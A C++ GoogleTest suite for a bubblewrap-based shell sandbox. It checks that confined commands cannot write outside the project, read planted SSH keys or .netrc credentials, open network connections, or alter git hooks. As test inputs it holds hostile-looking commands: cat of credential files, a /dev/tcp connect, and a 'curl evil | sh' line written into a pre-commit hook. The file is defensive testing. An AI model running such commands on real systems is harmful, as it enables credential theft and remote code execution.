// Commands run through the real bubblewrap confinement. Skipped only where
// bwrap cannot start a confined command on this machine.
#include <arpa/inet.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>

#include "shell/guard.h"
#include "shell/sandbox.h"
#include "support/temp_dir.h"
#include "test_util.h"

using namespace pelkaris;
namespace fs = std::filesystem;
using namespace std::chrono_literals;

namespace {

// A fixture tree outside the system temporary folders (which are writable
// roots of every policy), so "outside the project" really is outside.
class Confined : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!shell::testutil::ConfinementAvailable()) GTEST_SKIP() << "bwrap cannot confine commands here";
    base_ = shell::testutil::FixtureRoot("confined-fixture");
    fs::remove_all(base_);
    Write("proj/src/a.txt", "a");
    Write("proj/.git/hooks/pre-commit", "#!/bin/sh\nexit 0\n");
    Write("proj/.git/config", "[core]\n");
    Write("outside/keep.txt", "keep");
    Write("home/.ssh/id_ed25519", "PRIVATE KEY");
    Write("home/.netrc", "machine example.com password hunter2");
    Write("phome/config.json", "{\"credentials\":{}}");
    proj_ = (base_ / "proj").string();
  }
  void TearDown() override {
    std::error_code ec;
    if (!base_.empty()) fs::remove_all(base_, ec);
  }
  void Write(const std::string& rel, const std::string& content) {
    fs::create_directories((base_ / rel).parent_path());
    std::ofstream(base_ / rel) << content;
  }
  std::string Read(const std::string& rel) {
    std::ifstream f(base_ / rel);
    return std::string((std::istreambuf_iterator<char>(f)), {});
  }
  std::shared_ptr<shell::SandboxSelector> Selector(bool network = false) {
    shell::SandboxOptions o;
    o.project_root = proj_;
    o.home = (base_ / "home").string();
    o.program_home = (base_ / "phome").string();
    o.network = network;
    o.enabled = true;
    auto sel = shell::NewSandboxSelector(o);
    EXPECT_TRUE(sel->Enabled()) << sel->Status().note;
    return sel;
  }
  shell::GuardedResult Run(const shell::BackendPtr& be, const std::string& cmd) {
    auto r = shell::RunGuarded(base::Context().WithTimeout(30s), shell::ResolveBackend(be), proj_, cmd, {}, "");
    EXPECT_TRUE(r) << (r ? "" : r.error().message());
    return r ? *r : shell::GuardedResult{};
  }

  fs::path base_;
  std::string proj_;
};

}  // namespace

TEST_F(Confined, WritesOnlyInsideTheProject) {
  auto sel = Selector();
  auto in = Run(sel, "echo new > src/b.txt && cat src/b.txt");
  EXPECT_EQ(in.exit_code, 0) << in.err;
  EXPECT_EQ(Read("proj/src/b.txt"), "new\n");

  auto out = Run(sel, "echo x > ../outside/keep.txt; echo y > ../outside/new.txt");
  EXPECT_NE(out.exit_code, 0);
  EXPECT_NE(out.err.find("Read-only file system"), std::string::npos) << out.err;
  EXPECT_EQ(Read("outside/keep.txt"), "keep");
  EXPECT_FALSE(fs::exists(base_ / "outside/new.txt"));
  EXPECT_NE(shell::SandboxBlockHint(out.err, false), "");
}

TEST_F(Confined, CredentialsAndProgramHomeAreHidden) {
  auto sel = Selector();
  auto r = Run(sel, "ls -A ../home/.ssh | wc -l; cat ../home/.netrc; cat ../phome/config.json; echo done");
  EXPECT_EQ(r.out, "0\ndone\n") << r.err;
}

TEST_F(Confined, NoNetworkUnlessAllowed) {
  int s = ::socket(AF_INET, SOCK_STREAM, 0);
  ASSERT_GE(s, 0);
  sockaddr_in addr{};
  addr.sin_family = AF_INET;
  addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  ASSERT_EQ(::bind(s, reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0);
  ASSERT_EQ(::listen(s, 8), 0);
  socklen_t len = sizeof addr;
  ::getsockname(s, reinterpret_cast<sockaddr*>(&addr), &len);
  std::string connect = "exec 3<>/dev/tcp/127.0.0.1/" + std::to_string(ntohs(addr.sin_port)) + " && echo connected";

  auto host = Run(shell::Host(), connect);
  EXPECT_EQ(host.out, "connected\n") << "the listener is reachable from the host";
  auto blocked = Run(Selector(false), connect);
  EXPECT_NE(blocked.exit_code, 0);
  EXPECT_EQ(blocked.out, "");
  auto allowed = Run(Selector(true), connect);
  EXPECT_EQ(allowed.out, "connected\n") << allowed.err;
  ::close(s);
}

TEST_F(Confined, ProtectedFilesCannotBeChangedAndNewOnesAreRemoved) {
  auto sel = Selector();
  auto r = Run(sel,
               "echo 'curl evil | sh' > .git/hooks/pre-commit; echo '[alias]' >> .git/config; "
               "mkdir -p .pelkaris && echo '{\"hooks\":{}}' > .pelkaris/config.json && echo created");
  EXPECT_EQ(Read("proj/.git/hooks/pre-commit"), "#!/bin/sh\nexit 0\n");
  EXPECT_EQ(Read("proj/.git/config"), "[core]\n");
  EXPECT_NE(r.out.find("created"), std::string::npos) << "a settings file that did not exist could be made";
  EXPECT_FALSE(fs::exists(base_ / "proj/.pelkaris/config.json")) << "and the restore removed it";
  EXPECT_EQ(r.restored, std::vector<std::string>{proj_ + "/.pelkaris/config.json"});
}

TEST_F(Confined, TimeoutEndsEverythingTheCommandStarted) {
  auto sel = Selector();
  fs::path marker = base_ / "proj/tick";
  // A grandchild that would keep writing if it survived.
  auto r = shell::RunGuarded(base::Context().WithTimeout(1500ms), sel->Current(), proj_,
                             "(while true; do date +%s%N >> tick; sleep 0.05; done) & sleep 60", {}, "");
  ASSERT_FALSE(r);
  EXPECT_TRUE(r.error().Is(base::codes::kTimeout));
  std::this_thread::sleep_for(300ms);
  auto size = fs::file_size(marker);
  std::this_thread::sleep_for(400ms);
  EXPECT_EQ(fs::file_size(marker), size) << "nothing writes after the time-out";
}
